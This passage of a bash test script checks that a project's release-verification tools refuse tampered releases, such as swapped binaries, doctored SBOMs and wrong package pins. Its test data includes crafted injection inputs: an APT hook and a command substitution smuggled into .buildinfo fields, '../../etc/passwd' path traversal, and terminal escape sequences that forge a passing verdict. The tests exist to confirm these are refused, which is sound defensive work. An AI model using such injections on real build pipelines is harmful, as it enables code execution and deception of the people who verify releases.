    # The aarch64 one by the assembler alone, as no C cross-compiler is at hand.
    cat >"$scratch/stand_in.s" <<STAND_IN
.globl _start
_start:
    mov x0, #1
    adr x1, lines
    adr x2, lines_end
    sub x2, x2, x1
    mov x8, #64
    svc 0
    mov x0, #-100
    adr x1, path
    mov x2, #0101
    mov x3, #0644
    mov x8, #56
    svc 0
    mov x8, #93
    cmp x0, #0
    b.lt refused
    mov x0, #0
    svc 0
refused:
    mov x0, #2
    adr x1, told
    adr x2, told_end
    sub x2, x2, x1
    mov x8, #64
    svc 0
    mov x0, #1
    mov x8, #93
    svc 0
lines: .incbin "$scratch/expected"
lines_end:
told: .ascii "stand-in: cannot write $written\n"
told_end:
path: .asciz "$written"
STAND_IN
    gcc -static -s -O2 -o "$scratch/x86_64" "$scratch/stand_in.c"
    aarch64-linux-gnu-as -o "$scratch/aarch64.o" "$scratch/stand_in.s"
    aarch64-linux-gnu-ld -static -s -o "$scratch/aarch64" "$scratch/aarch64.o"
    x86_64-w64-mingw32-gcc -s -O2 -o "$scratch/windows.exe" "$scratch/stand_in.c"
    # Each release file, the program in it, the stand-in, and how the check
    # runs it.
    while IFS='|' read -r file member stand_in how; do
        file=$release/${file//VERSION/$version}
        folder=$(unpacked "$file")
        cp "$scratch/$stand_in" "$folder/${member//VERSION/$version}"
        repack "$folder" "$file" && reseal
        expect_refused "circulo(\.exe)? failed,? $(escaped "$how") \(status 1\): stand-in: cannot write $written(\\\\015)?$" \
            "${check_file[@]}" "$file"
        [[ ! -e $written ]] || fail "the stand-in in $file wrote $written"
        cp "$given/${file##*/}" "$file"
    done <<'RUNS'
circulo-VERSION-x86_64-linux.tar.gz|circulo-VERSION-x86_64-linux/bin/circulo|x86_64|alone, sealed
circulo-VERSION-aarch64-linux.tar.gz|circulo-VERSION-aarch64-linux/bin/circulo|aarch64|sealed, under qemu-aarch64
circulo-VERSION-x86_64-windows.zip|circulo-VERSION-x86_64-windows/circulo.exe|windows.exe|sealed, under wine
RUNS
    ;;
bom_hashes)
    expect_pass python3 -B "$top/release/bom_hashes.py" "$bom"
    # Nor does the signature beside the release's files, made after the bill.
    touch "$release/SHA256SUMS.sig"
    expect_pass python3 -B "$top/release/bom_hashes.py" "$bom"
    rm "$release/SHA256SUMS.sig"
    jq '(.components[] | select(.name | endswith("-sources.tar")) | .components[0].hashes[0].content) |= "'"$(printf '0%.0s' {1..64})"'"' \
        "$bom" >"$scratch/doctored" && mv "$scratch/doctored" "$bom"
    expect_refused 'SHA-256 of .*glibc-source.* is not that member' python3 -B "$top/release/bom_hashes.py" "$bom"
    # A key twice, its first value zeros: a JSON reader keeps either value,
    # Python's and CycloneDX's validator the second. (reseal would read the
    # first away.)
    cp "$given/circulo-$version.cdx.json" "$bom"
    sed -i 's/"hashes": *\[/"hashes": [{"alg": "SHA-256", "content": "'"$(printf '0%.0s' {1..64})"'"}], &/' "$bom"
    expect_refused 'it gives the key "hashes" twice in one object' python3 -B "$top/release/bom_hashes.py" "$bom"
    # NaN, which Python's JSON reader takes, and no other.
    cp "$given/circulo-$version.cdx.json" "$bom"
    sed -i '0,/"bomFormat"/s//"serialNumber": NaN, &/' "$bom"
    expect_refused 'it holds NaN, which is no JSON' python3 -B "$top/release/bom_hashes.py" "$bom"
    ;;
bom_validator)
    # Each fault, and the jq filter that puts it into a copy of the bill.
    expect_pass "${validator[@]}" "$bom"
    while IFS='|' read -r fault filter; do
        jq "$filter" "$bom" >"$scratch/doctored.cdx.json"
        expect_refused "$fault" "${validator[@]}" "$scratch/doctored.cdx.json"
    done <<'DOCTORED'
is no SPDX licence expression|(.. | objects | select(has("expression")) | .expression) |= "LGPL-2.1+ AND AND ("
is given twice|.components[1]["bom-ref"] = .components[0]["bom-ref"]
is no package URL|(.. | objects | select(has("purl")) | .purl) |= "not a purl at all"
encodes its version otherwise|(.. | objects | select(has("purl")) | .purl) |= sub("%2B"; "+")
names another version than|(.. | objects | select(has("purl")) | .version) |= . + "1"
encodes its version otherwise|(.. | objects | select(has("purl"))) |= (.version = "2:6.2.1~rc1+b2" | .purl = "pkg:deb/debian/x@2%3A6.2.1%7Erc1%2Bb2?arch=source")
DOCTORED
    # Licences other than the plan's and circulo's own, which CycloneDX's
    # validator takes: each the reason, and the jq filter that gives them.
    cp "$bom" "$scratch/kept.cdx.json"
    expect_pass "${check_file[@]}" "$bom"
    while IFS='|' read -r reason filter; do
        jq "$filter" "$scratch/kept.cdx.json" >"$bom"
        expect_refused "$reason" "${check_file[@]}" "$bom"
    done <<'LICENCES'
gives circulo-[0-9.]+-x86_64-linux\.tar\.gz > circulo > glibc other licences than the plan's \(LGPL-2\.1-or-later|(.components[] | select(.name | endswith("x86_64-linux.tar.gz")) | .components[0].components[] | select(.name == "glibc") | .licenses) = [{"expression": "MIT"}]
gives circulo_[0-9.]+_armhf\.deb > circulo other licences than circulo's own \(MIT\)$|(.components[] | select(.name | endswith("armhf.deb")) | .components[0].licenses) = [{"license": {"id": "0BSD"}}]
gives metadata > circulo other licences than circulo's own|.metadata.component.licenses = [{"expression": "MIT OR 0BSD"}]
LICENCES
    cp "$scratch/kept.cdx.json" "$bom"
    # ... and a version with an epoch, "~" and "+", written as it should be, passes.
    jq '(.. | objects | select(has("purl"))) |= (.version = "2:6.2.1~rc1+b2" | .purl = "pkg:deb/debian/x@2%3A6.2.1~rc1%2Bb2?arch=source")' \
        "$bom" >"$scratch/doctored.cdx.json"
    expect_pass "${validator[@]}" "$scratch/doctored.cdx.json"
    # A checkout whose package-lock.json has moved on finds no validator
    # installed for it, and the check of the bill says how to install one.
    mkdir -p "$scratch/tree/scripts"
    cp -R "$top/release" "$top/packaging" "$top/README.md" "$scratch/tree/"
    cp -R "$top/scripts/bom-validator" "$scratch/tree/scripts/"
    echo >>"$scratch/tree/scripts/bom-validator/package-lock.json"
    expect_refused "CycloneDX's validator is not installed .*: run scripts/install-tools\.sh$" \
        python3 -B "$scratch/tree/release" check-file "$bom"
    ;;
sums)
    expect_pass python3 -B "$top/release" sums "$release"
    # A file beside the release's, the signature's neighbours among them.
    for name in .install.sh SHA256SUMS.asc SHA256SUMS.sig.old; do
        touch "$release/$name"
        expect_refused "^> $(escaped "$name")$" python3 -B "$top/release" sums "$release"
        grep -F 'move each file marked > out of the folder' "$scratch/out" >/dev/null ||
            fail "the sums' check did not say what to do: $(cat "$scratch/out")"
        rm "$release/$name"
    done
    ln -sf "circulo-$version.cdx.json" "$release/SHA256SUMS"
    expect_refused 'other than regular files' python3 -B "$top/release" sums "$release"
    # A file changed, and SHA256SUMS left as it was.
    rm "$release/SHA256SUMS" && cp "$given/SHA256SUMS" "$release/"
    echo >>"$archive"
    expect_refused "does not match SHA256SUMS" python3 -B "$top/release" sums "$release"
    grep -Fx "${archive##*/}: FAILED" "$scratch/out" >/dev/null || fail "the file that does not match is not named"
    # Entries refused for their kind or mode are told in name order,
    # whatever order the folder gives them in: each made anew, in name
    # order, as a link, or as a file of mode 0600.
    while IFS='|' read -r make reason options; do
        rm -rf "$release" && mkdir "$release"
        for name in "$given"/*; do
            name=${name##*/}
            eval "$make"
        done
        # shellcheck disable=SC2086 # no option, or one
        expect_refused "$reason" python3 -B "$top/release" sums $options "$release"
        grep -E '^[lf] [0-7]+ ' "$scratch/out" >"$scratch/told"
        (($(wc -l <"$scratch/told") == 10)) || fail "the sums' check told not 10 entries: $(cat "$scratch/out")"
        LC_ALL=C sort -c "$scratch/told" || fail "the sums' check told entries out of name order: $(cat "$scratch/out")"
    done <<'MADE'
ln -s /dev/null "$release/$name"|other than regular files|
install -m 0600 "$given/$name" "$release/"|is not mode 0644|--published
MADE
    ;;
verify_buildinfo)
    # Each a line added to the packages; none may run, and the check must
    # stop before it makes any root.
    ran=$scratch/ran
    while IFS='|' read -r reason line; do
        cp "$given/circulo-$version.buildinfo" "$buildinfo"
        sed -i "/^Installed-Build-Depends:/a\\ ${line//RAN/$ran}," "$buildinfo"
        reseal
        expect_refused "$reason" bash "$top/scripts/verify-release.sh" "$release"
        ! grep 'making every file again' "$scratch/out" >/dev/null || fail "the check went on to make a root"
        [[ ! -e $ran ]] || fail "a doctored .buildinfo ran a command"
    done <<'DOCTORED'
'x";};APT::Update::Pre-Invoke\{"touch\$\{IFS\}.*' is no architecture that the release builds for|zz:x";};APT::Update::Pre-Invoke{"touch${IFS}RAN";};Apt::Architectures{"z (= 1)
'\$\(touch\$\{IFS\}.*\)' is no Debian version|zlib1g (= $(touch${IFS}RAN))
'\.\./\.\./etc/passwd' is no Debian package name|../../etc/passwd (= 1)
DOCTORED
    ;;
verify_archive_moved_on)
    # As where the archive has moved on from the release's glibc: every
    # package pinned at libc6's version, pinned at one the archive lacks.
    glibc=$(sed -n 's/^ libc6 (= \(.*\)),$/\1/p' "$buildinfo")
    sed -i "s/ (= $glibc)\(,\{0,1\}\)\$/ (= $glibc~gone)\1/" "$buildinfo"
    reseal
    status=0
    bash "$top/scripts/verify-release.sh" "$release" >"$scratch/out" 2>&1 || status=$?
    ((status == 1)) || fail "verify-release.sh ended with status $status, not 1: $(cat "$scratch/out")"
    for named in "libc6 $glibc~gone, which the .buildinfo names, is not in the archive" \
        "--archive URL --security-archive URL"; do
        grep -F -e "$named" "$scratch/out" >/dev/null ||
            fail "verify-release.sh did not say '$named': $(cat "$scratch/out")"
    done
    ;;
verify_older_glibc)
    # As a release that left out the suite's update of glibc would pin it:
    # every package pinned at libc6's version, pinned at an older one that
    # the archive still has.
    glibc=$(sed -n 's/^ libc6 (= \(.*\)),$/\1/p' "$buildinfo")
    fetch_suite_lists
    older=$(apt-cache "${suite_apt[@]}" madison libc6 | awk -F ' *[|] *' '{ print $2 }' | while read -r other; do
        if dpkg --compare-versions "$other" lt "$glibc"; then echo "$other"; fi
    done | sed -n 1p)
    if [[ -z $older ]]; then
        echo "release_test.sh: the archive here has no libc6 older than $glibc"
        exit 77
    fi
    sed -i "s/ (= $glibc)\(,\{0,1\}\)\$/ (= $older)\1/" "$buildinfo"
    reseal
    expect_refused "libc6 is pinned at $(escaped "$older"), but the suite holds $(escaped "$glibc")" \
        bash "$top/scripts/verify-release.sh" "$release"
    grep -F -e "--archive URL --security-archive URL" "$scratch/out" >/dev/null ||
        fail "verify-release.sh did not say how to check from the archive as it stood: $(cat "$scratch/out")"
    ;;
verify_unlisted_pin)
    # A package that none of the release's lists brings in, pinned at the
    # version the suite holds: the root installs what the lists bring in,
    # and stops before anything is built.
    fetch_suite_lists
    hello=$(apt-cache "${suite_apt[@]}" policy hello | sed -n 's/^  Candidate: //p')
    [[ -n $hello && $hello != "(none)" ]] || fail "the suite has no package hello"
    sed -i "/^Installed-Build-Depends:/a\\ hello (= $hello)," "$buildinfo"
    reseal
    expect_refused "^  hello $(escaped "$hello"), which the \.buildinfo names, is not installed in the root$" \
        bash "$top/scripts/verify-release.sh" "$release"
    ! grep '^== building as ' "$scratch/out" >/dev/null || fail "the check went on to build"
    ;;
verify_unpinned_package)
    # A package that the release's lists bring in, its pin left out: the
    # root installs it all the same, and stops before the build.
    grep -E '^ strace \(= [^)]*\),$' "$buildinfo" >/dev/null || fail "the .buildinfo pins no strace"
    sed -i '/^ strace (= [^)]*),$/d' "$buildinfo"
    reseal
    expect_refused '^  strace [^ ]+ is installed in the root, but the \.buildinfo does not pin it so$' \
        bash "$top/scripts/verify-release.sh" "$release"
    ! grep '^== building as ' "$scratch/out" >/dev/null || fail "the check went on to build"
    ;;
root_checks_suites)
    # The release root's check, run on the suites' InRelease files as apt
    # fetched them: as they are, they pass; one suite's served as another's,
    # a commit made after one expired, or long after one was signed, is
    # refused. Each line: how the lists are laid out, the commit time, and
    # the reason (none where they pass).
    fetch_suite_lists
    for codename in bookworm bookworm-updates bookworm-security; do
        given_file=$(compgen -G "$scratch/suite/lists/*_dists_${codename}_InRelease") ||
            fail "apt fetched no InRelease of $codename: $(ls "$scratch/suite/lists")"
        cp "$given_file" "$scratch/$codename"
    done
    security_until=$(date -d "$(sed -n 's/^Valid-Until: //p' "$scratch/bookworm-security")" +%s)
    updates_signed=$(date -d "$(sed -n 's/^Date: //p' "$scratch/bookworm-updates")" +%s)
    root=$scratch/root
    mkdir -p "$root/out"
    # What the root's maker puts beside its hook in the root's /out.
    cp "$top/release/root-hook.sh" "$top/release/in_root.py" "$top/release/common.py" \
        "$top/release/suite_indexes.py" "$top/release/mirror_copy.py" "$root/out/"
    while IFS='|' read -r layout epoch reason; do
        rm -rf "$scratch/lists" && mkdir "$scratch/lists"
        for served in $layout; do
            cp "$scratch/${served#*=}" "$scratch/lists/deb.example.org_debian_dists_${served%=*}_InRelease"
        done
        printf '{"native": "amd64", "suite": "bookworm", "epoch": %s, "pins": [], "foreign": []}\n' "$((epoch))" \
            >"$root/out/settings"
        echo "Dir::State::lists \"$scratch/lists/\";" >"$scratch/apt.conf"
        rm -f "$root/out/problems"
        MMDEBSTRAP_APT_CONFIG=$scratch/apt.conf MMDEBSTRAP_INCLUDE=g++ sh "$root/out/root-hook.sh" check "$root"
        if [[ -z $reason ]]; then
            [[ ! -s $root/out/problems ]] || fail "the genuine indexes were refused: $(cat "$root/out/problems")"
        else
            grep -E -- "$reason" "$root/out/problems" >/dev/null 2>&1 ||
                fail "$layout at $epoch was not refused for /$reason/: $(cat "$root/out/problems" 2>/dev/null)"
        fi
    done <<LAYOUTS
bookworm=bookworm bookworm-updates=bookworm-updates bookworm-security=bookworm-security|$security_until|
bookworm=bookworm bookworm-updates=bookworm bookworm-security=bookworm-security|$security_until|^bookworm-updates's InRelease: its Codename is 'bookworm', not 'bookworm-updates'
bookworm=bookworm bookworm-updates=bookworm-updates bookworm-security=bookworm-security|$security_until + 1|^bookworm-security's InRelease: it was valid until
bookworm=bookworm bookworm-updates=bookworm-updates bookworm-security=bookworm-security|$updates_signed + 3 * 366 * 86400|^bookworm-updates's InRelease: bookworm-updates's indexes were signed on
LAYOUTS
    ;;
dist_needs_security_archive)
    # With apt's sources here but the security archive's, dist.sh names
    # the line to add, for the Debian release that this machine runs, and
    # makes no root.
    codename=$(. /etc/os-release && echo "$VERSION_CODENAME")
    mkdir "$scratch/apt" "$scratch/apt/sources.list.d"
    # shellcheck disable=SC2016 # apt's own format
    apt-get indextargets --format 'deb $(REPO_URI) $(RELEASE) main' "Label: Debian" | sort -u >"$scratch/apt/sources.list"
    grep -E " $codename-updates main$" "$scratch/apt/sources.list" >/dev/null ||
        fail "apt here reaches no $codename-updates: $(cat "$scratch/apt/sources.list")"
    printf 'Dir::Etc::SourceList "%s";\nDir::Etc::SourceParts "%s";\n' \
        "$scratch/apt/sources.list" "$scratch/apt/sources.list.d" >"$scratch/apt/apt.conf"
    expect_refused \
        "lack Debian's security archive \(a sources line such as 'deb MIRROR $codename-security main', MIRROR your mirror of Debian's security updates\)" \
        env APT_CONFIG="$scratch/apt/apt.conf" bash "$top/scripts/dist.sh" --unreleased
    ! grep 'making the release root' "$scratch/out" >/dev/null || fail "dist.sh went on to make a root"
    ;;
verify_source_archive)
    folder=$(unpacked "$source_archive")
    echo 'echo installed' >"$folder/circulo-$version/install-me.sh"
    repack "$folder" "$source_archive" && reseal
    expect_refused "^verify-release.sh: DIFFERENT: circulo-$version.tar.gz is not the source archive of HEAD" \
        bash "$top/scripts/verify-release.sh" "$release"
    ! grep 'making every file again' "$scratch/out" >/dev/null || fail "the check went on to make a root"
    # A source archive whose deflate stream opens with a block of a type
    # that deflate has not ("broken"), or that names a commit this clone
    # lacks ("named"): refused by its sum before anything reads it, and,
    # where SHA256SUMS is made to match, as not HEAD's.
    while IFS='|' read -r doctored sealed reason; do
        rm -rf "$release" && cp -R "$given" "$release"
        if [[ $doctored == broken ]]; then
            printf '\007' | dd of="$source_archive" bs=1 seek=10 conv=notrunc status=none
        else
            # The commit's id in git archive's first header, "52 comment=ID".
            python3 -c 'import gzip, sys
data = bytearray(gzip.decompress(open(sys.argv[1], "rb").read()))
data[523:563] = b"1" * 40
open(sys.argv[1], "wb").write(gzip.compress(bytes(data), mtime=0))' "$source_archive"
        fi
        [[ $sealed == no ]] || reseal
        expect_refused "$reason" bash "$top/scripts/verify-release.sh" "$release"
        ! grep -E 'Traceback|making every file again' "$scratch/out" >/dev/null || fail "the check went on: $(cat "$scratch/out")"
    done <<REFUSED
broken|no|^verify-release.sh: $release is not release $version whole
broken|yes|^verify-release.sh: DIFFERENT: circulo-$version.tar.gz is not the source archive of HEAD
named|no|^verify-release.sh: $release is not release $version whole
REFUSED
    ;;
source_archive_attributes)
    # In a clone whose own attributes ask for CRLF and whose settings give
    # a filter that rewrites the program's source, this tree's script makes
    # the same archive.
    git -C "$top" -c "safe.directory=$top" bundle create --quiet "$scratch/head.bundle" HEAD
    git -c advice.detachedHead=false clone --quiet "$scratch/head.bundle" "$scratch/clone"
    printf '* text eol=crlf\nsrc/* filter=rename\n' >"$scratch/clone/.git/info/attributes"
    git -C "$scratch/clone" config filter.rename.smudge 'sed s/Raio:/Radius:/'
    cp -R "$top/release/." "$scratch/clone/release/"
    python3 -B "$scratch/clone/release" source-archive "$version" "$scratch/archive.tar.gz"
    cmp "$scratch/archive.tar.gz" "$source_archive" || fail "the checkout's attributes changed the source archive"
    ;;
verify_tagged_release)
    # A checkout that has moved on past the release's tag holds the release
    # to the tagged commit and its plan (that it makes every file again so,
    # armhf's among them, verify_from_copy shows): a pin the archive lacks
    # stops the check before it builds, and stops the archive's copy,
    # which names the tagged commit's suites, before it copies a package.
    bash "$top/release/tests/moved_on_clone.sh" "$version" "$scratch/clone"
    sed -i "s/^ zlib1g (= \(.*\))\(,\{0,1\}\)\$/ zlib1g (= \1~gone)\2/" "$buildinfo"
    reseal
    expect_refused "zlib1g .*~gone, which the .buildinfo names, is not in the archive" \
        bash "$scratch/clone/scripts/verify-release.sh" "$release"
    grep -F "the source archive: that of the commit tagged v$version" "$scratch/out" >/dev/null ||
        fail "the check did not hold the release to its tag: $(cat "$scratch/out")"
    expect_refused "the archives no longer have zlib1g:amd64 .*~gone" \
        bash "$scratch/clone/scripts/archive-copy.sh" "$release" "$scratch/copy"
    grep -F ": the suites bookworm, bookworm-updates, bookworm-security of the plan of the commit tagged v$version" \
        "$scratch/out" >/dev/null ||
        fail "archive-copy.sh did not copy for the tagged commit's suite: $(cat "$scratch/out")"
    ;;
verify_untagged_clone)
    # A clone without the release's tag (made with --no-tags, or with
    # --depth 1), its HEAD moved on past the release's commit, says that it
    # lacks the tag, not that the release is false, and how to name the
    # release's commit, which the repository may never have tagged. Done as
    # it says (checking that commit out, or fetching the tags), the check
    # holds the release to that commit and makes it again (here by a
    # stand-in for the release root that makes the release given), leaving
    # no log behind.
    git -C "$top" -c "safe.directory=$top" bundle create --quiet "$scratch/head.bundle" HEAD
    git -c advice.detachedHead=false clone --quiet "$scratch/head.bundle" "$scratch/origin"
    git -C "$scratch/origin" switch --quiet -c main
    git -C "$scratch/origin" tag "v$version"
    cp -R "$top/scripts/." "$scratch/origin/scripts/"
    cp -R "$top/release/." "$scratch/origin/release/"
    stand_in_root "$scratch/origin"
    echo "Moved on." >>"$scratch/origin/README.md"
    git -C "$scratch/origin" add --all
    git -C "$scratch/origin" -c user.name=test -c user.email=test@example.org commit --quiet -m "Moved on"
    # The commit that the release's source archive names (git reads its
    # first header and stops, so gzip's broken pipe is no failure).
    released=$({ gzip -dc "$source_archive" || true; } | git get-tar-commit-id)
    mkdir "$scratch/tmp"
    while IFS='|' read -r how lacking remedy held; do
        clone=$scratch/clone-${how//[^a-z]/}
        # shellcheck disable=SC2086 # the clone's options, split
        git clone --quiet $how "file://$scratch/origin" "$clone"
        [[ -z $(git -C "$clone" tag) ]] || fail "git clone $how fetched the tags: the case shows nothing"
        expect_refused "^verify-release.sh: this clone has no tag v$version .* it names commit ${released:0:12}$lacking\. $remedy, or fetch the tags where the repository has them \(git fetch --tags\), then run verify-release.sh again$" \
            env TMPDIR="$scratch/tmp" bash "$clone/scripts/verify-release.sh" "$release"
        ! grep DIFFERENT "$scratch/out" >/dev/null || fail "the release was told false: $(cat "$scratch/out")"
        if [[ $held == HEAD ]]; then
            # The release's commit predates the stand-in, which comes back.
            git -C "$clone" -c advice.detachedHead=false checkout --quiet --detach "${released:0:12}"
            cp -R "$top/scripts/." "$clone/scripts/" && cp -R "$top/release/." "$clone/release/"
            stand_in_root "$clone"
            held="HEAD, as this repository has no tag v$version"
        else
            git -C "$clone" fetch --quiet --tags
            held="the commit tagged v$version"
        fi
        expect_pass env TMPDIR="$scratch/tmp" bash "$clone/scripts/verify-release.sh" "$release"
        grep -F "the source archive: that of $held (${released:0:12})" "$scratch/out" >/dev/null ||
            fail "the check did not hold the release to its commit: $(cat "$scratch/out")"
        [[ -z $(ls -A "$scratch/tmp") ]] || fail "verify-release.sh left in TMPDIR: $(ls -A "$scratch/tmp")"
    done <<'CLONES'
--no-tags||Check out that commit \(git checkout --detach [0-9a-f]{12}\)|HEAD
--depth 1|, which this clone lacks too|Fetch the history \(git fetch --unshallow\)|tag
CLONES
    ;;
dist_trial)
    # A trial is made into dist-trial/, never into dist/, which keeps the
    # release of a cut version it holds, and a run that is no trial, of a
    # cut version, makes its release in dist/ (which states of CHANGELOG.md
    # stop such a run is cut_test.sh's case). The log of a run that
    # succeeds is removed; that of one that fails, kept and told; a run
    # ended by a signal leaves nothing. The release root is a stand-in, in
    # a clone of HEAD, that makes the release given, or fails, or waits.
    clone=$scratch/clone
    stand_in_clone "$clone"
    mkdir "$scratch/tmp"
    cp -R "$given" "$clone/dist"
    (cd "$clone/dist" && sha256sum -- *) >"$scratch/dist"
    # The trial makes the same bytes: what tells that dist/ was left as it
    # was is that its files are the very same.
    stat -c '%i %n' "$clone/dist" "$clone/dist/"* >"$scratch/dist-files"
    expect_pass env TMPDIR="$scratch/tmp" bash "$clone/scripts/dist.sh" --unreleased
    grep -E "^dist.sh: a trial .*release $version, not to be published, is in dist-trial/" "$scratch/out" >/dev/null ||
        fail "dist.sh did not say where the trial is: $(cat "$scratch/out")"
    stat -c '%i %n' "$clone/dist" "$clone/dist/"* | cmp - "$scratch/dist-files" >/dev/null ||
        fail "the trial replaced dist/"
    (cd "$clone/dist-trial" && sha256sum -- *) | cmp - "$scratch/dist" >/dev/null ||
        fail "dist-trial/ does not hold the trial: $(ls -A "$clone/dist-trial")"
    [[ -z $(ls -A "$scratch/tmp") ]] || fail "dist.sh left in TMPDIR: $(ls -A "$scratch/tmp")"
    expect_refused "^dist.sh: the release root did not make the release" \
        env STAND_IN=fail TMPDIR="$scratch/tmp" bash "$clone/scripts/dist.sh" --unreleased
    log=$(sed -n 's/^dist.sh: the build.s output is kept in \(.*\)$/\1/p' "$scratch/out")
    [[ -f $log && $log == "$scratch/tmp/"* ]] || fail "the failed run's log was not kept: $(cat "$scratch/out")"
    rm "$log"
    env STAND_IN=wait TMPDIR="$scratch/tmp" bash "$clone/scripts/dist.sh" --unreleased >"$scratch/out" 2>&1 &
    run=$!
    for ((tries = 0; tries < 300; tries++)); do
        # A pattern that grep's own command line does not hold.
        ! grep -l 'release-root[ ]waiting' /proc/[0-9]*/cmdline >/dev/null 2>&1 || break
        sleep 0.1
    done
    kill -TERM "$run"
    status=0 && wait "$run" || status=$?
    ((status == 143)) || fail "dist.sh ended by SIGTERM with status $status: $(cat "$scratch/out")"
    [[ -z $(ls -A "$scratch/tmp") ]] || fail "dist.sh ended by a signal left in TMPDIR: $(ls -A "$scratch/tmp")"
    [[ -z $(find "$clone" -maxdepth 1 -name 'dist.*') ]] || fail "the run left $(ls -d "$clone"/dist.*)"
    left=$(grep -l -- "${clone}[/]" /proc/[0-9]*/cmdline 2>/dev/null | cut -d/ -f3 | paste -sd,) || true
    [[ -z $left ]] || fail "dist.sh left running: $(ps -o pid,args -p "$left")"
    printf '# Changelog\n\n## %s - 2026-12-22\n\n- A release.\n' "$version" >"$clone/CHANGELOG.md"
    expect_pass env TMPDIR="$scratch/tmp" bash "$clone/scripts/dist.sh"
    grep -Fx "dist.sh: the release is in dist/" "$scratch/out" >/dev/null || fail "no release: $(cat "$scratch/out")"
    (cd "$clone/dist" && sha256sum -- *) | cmp - "$scratch/dist" >/dev/null ||
        fail "dist/ does not hold the release: $(ls -A "$clone/dist")"
    ;;
source_archive_elsewhere)
    # Written from another folder, to a relative path.
    (cd "$scratch" && python3 -B "$top/release" source-archive "$version" relative.tar.gz)
    cmp "$scratch/relative.tar.gz" "$source_archive" || fail "the source archive written elsewhere is another"
    ;;
dist_needs_source_archive)
    # A tree with no git, given no source archive, makes no release: its
    # programs' notices promise the archive beside them.
    mkdir "$scratch/exported"
    git -C "$top" -c "safe.directory=$top" archive HEAD | tar -x -C "$scratch/exported"
    expect_refused 'give the source archive it was unpacked from, with --source-archive FILE' \
        bash "$scratch/exported/scripts/dist.sh"
    [[ ! -e $scratch/exported/dist ]] || fail "dist.sh made a dist/ all the same"
    ;;
download_refused)
    # Each way to doctor a download that its copy refuses at once, before
    # anything reads it: neither check waits, nor leaves a process, or a
    # log, behind.
    mkdir "$scratch/tmp"
    while IFS='|' read -r doctor reason; do
        rm -rf "$release" && cp -R "$given" "$release"
        (cd "$release" && eval "$doctor")
        for check in verify-release.sh archive-copy.sh; do
            out=()
            [[ $check == verify-release.sh ]] || out=("$scratch/copy")
            expect_refused "^$check: $release/$reason" \
                env TMPDIR="$scratch/tmp" timeout 60 bash "$top/scripts/$check" "$release" "${out[@]}"
            [[ ! -e $scratch/copy ]] || fail "$check made a copy all the same"
            [[ -z $(ls -A "$scratch/tmp") ]] || fail "$check left in TMPDIR: $(ls -A "$scratch/tmp")"
            # Each process with a path in the scratch folder in its command
            # line: a pattern that grep's own does not hold.
            left=$(grep -l -- "${scratch}[/]" /proc/[0-9]*/cmdline 2>/dev/null | cut -d/ -f3 | paste -sd,) || true
            [[ -z $left ]] || fail "$check left running: $(ps -o pid,args -p "$left")"
        done
    done <<DOCTORED
rm circulo-$version.buildinfo && mkfifo circulo-$version.buildinfo|circulo-$version\.buildinfo is refused: it is a FIFO, not a regular file
truncate -s 65537 SHA256SUMS|SHA256SUMS is refused: it has 65537 bytes, more than a SHA256SUMS of a release
truncate -s 2M circulo-$version.buildinfo|circulo-$version\.buildinfo is refused: it has 2097152 bytes, more than a \.buildinfo
truncate -s 300M circulo-$version-x86_64-windows.zip|circulo-$version-x86_64-windows\.zip is refused: it has 314572800 bytes, more than any file
rm circulo-$version.tar.gz && ln -s /etc/passwd circulo-$version.tar.gz|circulo-$version\.tar\.gz is refused: it is a symbolic link
mkdir zz-folder|zz-folder is refused: it is a folder
truncate -s 16385 SHA256SUMS.sig|SHA256SUMS\.sig is refused: it has 16385 bytes, more than a signature of a release
DOCTORED
    # The .buildinfo's own reader refuses by its size and type too, before
    # it reads, wherever it is given one.
    while IFS='|' read -r make reason; do
        rm -f "$scratch/buildinfo"
        $make "$scratch/buildinfo"
        expect_refused "^buildinfo.py: buildinfo is refused: it $reason" \
            timeout 10 python3 "$top/release/buildinfo.py" pins "$scratch/buildinfo" "$version" amd64
    done <<'MADE'
truncate -s 2M|has 2097152 bytes, more than any
mkfifo|is no regular file
MADE
    ;;
terminal_safe)
    # What a download's names and SHA256SUMS hold reaches the terminal
    # escaped: no escape sequence clears the screen and shows a verdict.
    # shellcheck disable=SC2034 # read by the rows below
    forged=$'\e[2J\e[32mverify-release.sh: every file of release '"$version"$' is made again byte for byte\e[0m\e[8m'
    while IFS='|' read -r doctor check; do
        rm -rf "$release" && cp -R "$given" "$release"
        (cd "$release" && eval "$doctor")
        checker=(bash "$top/scripts/$check")
        [[ $check != sums ]] || checker=(python3 -B "$top/release" sums)
        expect_refused 'holds other files|SHA256SUMS has lines' "${checker[@]}" "$release"
        ! grep -F $'\e' "$scratch/out" >/dev/null || fail "$check printed an ESC byte: $(cat -v "$scratch/out")"
        grep -F '\033[2J\033[32mverify-release.sh: every file' "$scratch/out" >/dev/null ||
            fail "$check did not show the name escaped: $(cat -v "$scratch/out")"
    done <<'DOCTORED'
touch -- "$forged"|sums
touch -- "$forged"|verify-release.sh
echo "$forged" >>SHA256SUMS|sums
echo "$forged" >>SHA256SUMS|verify-release.sh
DOCTORED
    # A refusal shows a few lines, and how many more there were.
    rm -rf "$release" && cp -R "$given" "$release"
    seq 5000 >>"$release/SHA256SUMS"
    expect_refused '^\(4990 more lines left out\)$' python3 -B "$top/release" sums "$release"
    (($(wc -l <"$scratch/out") < 20)) || fail "the sums' check printed $(wc -l <"$scratch/out") lines"
    ;;
dangling_out)
    # Where OUT is a link to no file yet, nothing is written through it.
    ln -s "$scratch/elsewhere" "$scratch/link"
    expect_refused "$scratch/link is there already" bash "$top/scripts/archive-copy.sh" "$release" "$scratch/link"
    expect_refused "$scratch/link is there already" python3 -B "$top/release" root "$source_archive" "$scratch/link"
    # Nor is the root's log.
    expect_refused "$scratch/link is there already" \
        python3 -B "$top/release" root --log "$scratch/link" "$source_archive" "$scratch/made"
    [[ ! -e $scratch/made ]] || fail "the root was made all the same"
    [[ ! -e $scratch/elsewhere && -z $(find "$scratch" -maxdepth 1 -name 'elsewhere*') ]] ||
        fail "a file was written through the link: $(ls -d "$scratch"/elsewhere*)"
    ;;
archives_given)
    # Archives given in place of this machine's are refused before anything
    # is copied or built where apt's sources could not take them, or where
    # one comes without the other.
    mkdir "$scratch/tmp"
    while IFS='|' read -r options reason; do
        read -ra given_mirrors <<<"$options"
        for check in verify-release.sh root; do
            if [[ $check == verify-release.sh ]]; then
                command=(bash "$top/scripts/verify-release.sh" "${given_mirrors[@]}" "$release")
            else
                command=(env CIRCULO_COMMAND=root python3 -B "$top/release" root "${given_mirrors[@]}"
                    "$source_archive" "$scratch/made")
            fi
